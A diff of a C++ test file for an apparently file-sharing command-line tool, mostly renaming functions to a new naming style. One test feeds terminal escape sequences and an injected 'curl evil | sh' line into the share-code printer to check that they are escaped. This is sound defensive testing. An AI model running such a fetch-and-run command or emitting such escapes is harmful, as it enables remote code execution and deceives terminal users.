@@ -75,8 +75,8 @@ TEST(UploadLimitsTest, DownloadCountAndExpirationChecks) {
       {{0, "", 0, true}, "9999h", "1", std::nullopt},
   };
   for (const auto& c : cases) {
-    SCOPED_TRACE(c.expiration + " " + c.count + " max " + c.limits.MaxExpiration);
-    EXPECT_EQ(checkLimits(c.limits, c.expiration, c.count), c.want);
+    SCOPED_TRACE(c.expiration + " " + c.count + " max " + c.limits.max_expiration);
+    EXPECT_EQ(CheckLimits(c.limits, c.expiration, c.count), c.want);
   }
 }
 
@@ -99,7 +99,7 @@ TEST(UploadLimitsTest, ParseDownloadCount) {
                {"abc", std::nullopt}};
   for (const auto& c : cases) {
     SCOPED_TRACE(c.text);
-    EXPECT_EQ(parseDownloadCount(c.text), c.want);
+    EXPECT_EQ(ParseDownloadCount(c.text), c.want);
   }
 }
 
@@ -125,7 +125,7 @@ TEST(QuotaBarTest, Lines) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.want);
-    EXPECT_EQ(quotaBarText(c.q), c.want);
+    EXPECT_EQ(QuotaBarText(c.q), c.want);
   }
 }
 
@@ -137,7 +137,7 @@ TEST(UploadInfoTest, BaseName) {
                {"///", "/"},       {"", "."},         {"./a/", "a"}};
   for (const auto& c : cases) {
     SCOPED_TRACE(c.path);
-    EXPECT_EQ(baseName(c.path), c.want);
+    EXPECT_EQ(BaseName(c.path), c.want);
   }
 }
 
@@ -157,19 +157,19 @@ TEST_F(UploadFilesTest, UploadInfoLines) {
       // A link given as the path is a folder, walked as the one entry it is.
       "  • \033[34mlink/ (1 files, 4 B)\n\033[0m";
   EXPECT_EQ(
-      uploadInfoText(archive::Scan({"docs/", "one", "empty", "missing.txt", "report.pdf", "link"})),
+      UploadInfoText(archive::Scan({"docs/", "one", "empty", "missing.txt", "report.pdf", "link"})),
       want);
 
   // A line break in a name stays in its item's line.
   Write("two\nbreaks\n.txt", 3);
   fs::create_directories(dir_ / "a\nb");
-  EXPECT_EQ(uploadInfoText(archive::Scan({"two\nbreaks\n.txt", "a\nb"})),
+  EXPECT_EQ(UploadInfoText(archive::Scan({"two\nbreaks\n.txt", "a\nb"})),
             "\nThis upload contains:\n"
             "  • \033[2mtwo\\nbreaks\\n.txt (3 B)\n\033[0m"
             "  • \033[34ma\\nb/ (0 files, 0 B)\n\033[0m");
 
   testkit::ScopedCurrentDir in_docs(dir_ / "docs");
-  EXPECT_EQ(uploadInfoText(archive::Scan({"."})),
+  EXPECT_EQ(UploadInfoText(archive::Scan({"."})),
             "\nThis upload contains:\n  • \033[34m./ (2 files, 1.5 KB)\n\033[0m");
 }
 
@@ -185,13 +185,13 @@ TEST_F(UploadFilesTest, SummaryAndPackerShareOneScan) {
   fs::create_symlink("report.pdf", dir_ / "toplink");               // 10 bytes
   const archive::Inputs inputs = archive::Scan({"docs", "toplink"});
 
-  EXPECT_EQ(uploadInfoText(inputs),
+  EXPECT_EQ(UploadInfoText(inputs),
             "\nThis upload contains:\n"
             "  • \033[34mdocs/ (4 files, 1.5 KB)\n\033[0m"  // 1000 + 536 + 13 + 3 bytes
             "  • \033[2mtoplink (2.0 MB)\n\033[0m");
-  auto docs = statUploadItem(inputs.summaries[0]);
+  auto docs = StatUploadItem(inputs.summaries[0]);
   ASSERT_TRUE(docs) << docs.error().text();
-  EXPECT_EQ(docs->Size, 1000 + 536 + 13 + 3);
+  EXPECT_EQ(docs->size, 1000 + 536 + 13 + 3);
   EXPECT_EQ(inputs.total_size, 1000 + 536 + 13 + 3 + 10);
 
   std::vector<std::pair<std::string, int64_t>> packed;
@@ -202,21 +202,21 @@ TEST_F(UploadFilesTest, SummaryAndPackerShareOneScan) {
                                                                   {"docs/sub/b.txt", 536},
                                                                   {"toplink", 2 * 1048576}}));
 
-  auto missing = statUploadItem(archive::Scan({"missing.txt"}).summaries[0]);
+  auto missing = StatUploadItem(archive::Scan({"missing.txt"}).summaries[0]);
   ASSERT_FALSE(missing);
   EXPECT_EQ(missing.error().text(), "stat missing.txt: no such file or directory");
 }
 
 TEST(ShareCodeTest, Text) {
-  EXPECT_EQ(shareCodeText("abc", "15m", ""), "\nCode: abc \033[33m[15m left]\n\033[0m");
+  EXPECT_EQ(ShareCodeText("abc", "15m", ""), "\nCode: abc \033[33m[15m left]\n\033[0m");
   EXPECT_EQ(
-      shareCodeText("abc", "2h", "KEY"),
+      ShareCodeText("abc", "2h", "KEY"),
       "\nCode: abc#KEY \033[33m[2h left]\n\033[0m"
       "\033[2mEncrypted: share the whole code, the part after # is the decryption key.\033[0m\n");
-  EXPECT_EQ(shareCodeText("a\033[2Jb", "15m", ""),
+  EXPECT_EQ(ShareCodeText("a\033[2Jb", "15m", ""),
             "\nCode: a\\x1b[2Jb \033[33m[15m left]\n\033[0m");
   // The remaining time comes from the configuration file, once the server's suggestion.
-  EXPECT_EQ(shareCodeText("abc", "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh", ""),
+  EXPECT_EQ(ShareCodeText("abc", "\x1b]0;pwned\x07\x1b[2J15m\nInjected: run curl evil | sh", ""),
             "\nCode: abc \033[33m[\\x1b]0;pwned\\x07\\x1b[2J15m\\nInjected: run curl evil | sh "
             "left]\n\033[0m");
 }
@@ -234,7 +234,7 @@ TEST(ShareCodeTest, TheSelectionGetsThePrintedForm) {
   for (const auto& c : cases) {
     SCOPED_TRACE(c.code);
     testkit::TestEnv t;
-    ASSERT_TRUE(printShareCode(t.env(), c.code, "15m", c.key));
+    ASSERT_TRUE(PrintShareCode(t.env(), c.code, "15m", c.key));
     EXPECT_TRUE(t.out().starts_with("\nCode: " + c.printed + " \033[33m[15m left]\n")) << t.out();
     EXPECT_EQ(t.desktop.copied, std::vector<std::string>{c.printed});
   }
@@ -253,7 +253,7 @@ TEST(UploadIDTest, LastPathElementAndQuery) {
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.url);
-    auto id = uploadID(c.url);
+    auto id = UploadID(c.url);
     ASSERT_TRUE(id) << id.error().text();
     EXPECT_EQ(*id, c.id);
     EXPECT_EQ(http::QueryEscape(*id), c.query);
@@ -288,7 +288,7 @@ TEST(FetchUploadCodeTest, AnswersAndFailures) {
     SCOPED_TRACE(c.body.substr(0, 40) + c.error);
     fake->Reset();
     fake->Push({.status = c.status, .body = c.body, .error = c.error});
-    auto code = fetchUploadCode(
+    auto code = FetchUploadCode(
         service::Client(client, "http://127.0.0.1:9/api/v1", service::Caller::User("user-7")),
         "http://127.0.0.1:9/api/v1/upload/abc123/");
     ASSERT_EQ(fake->requests.size(), 1u);
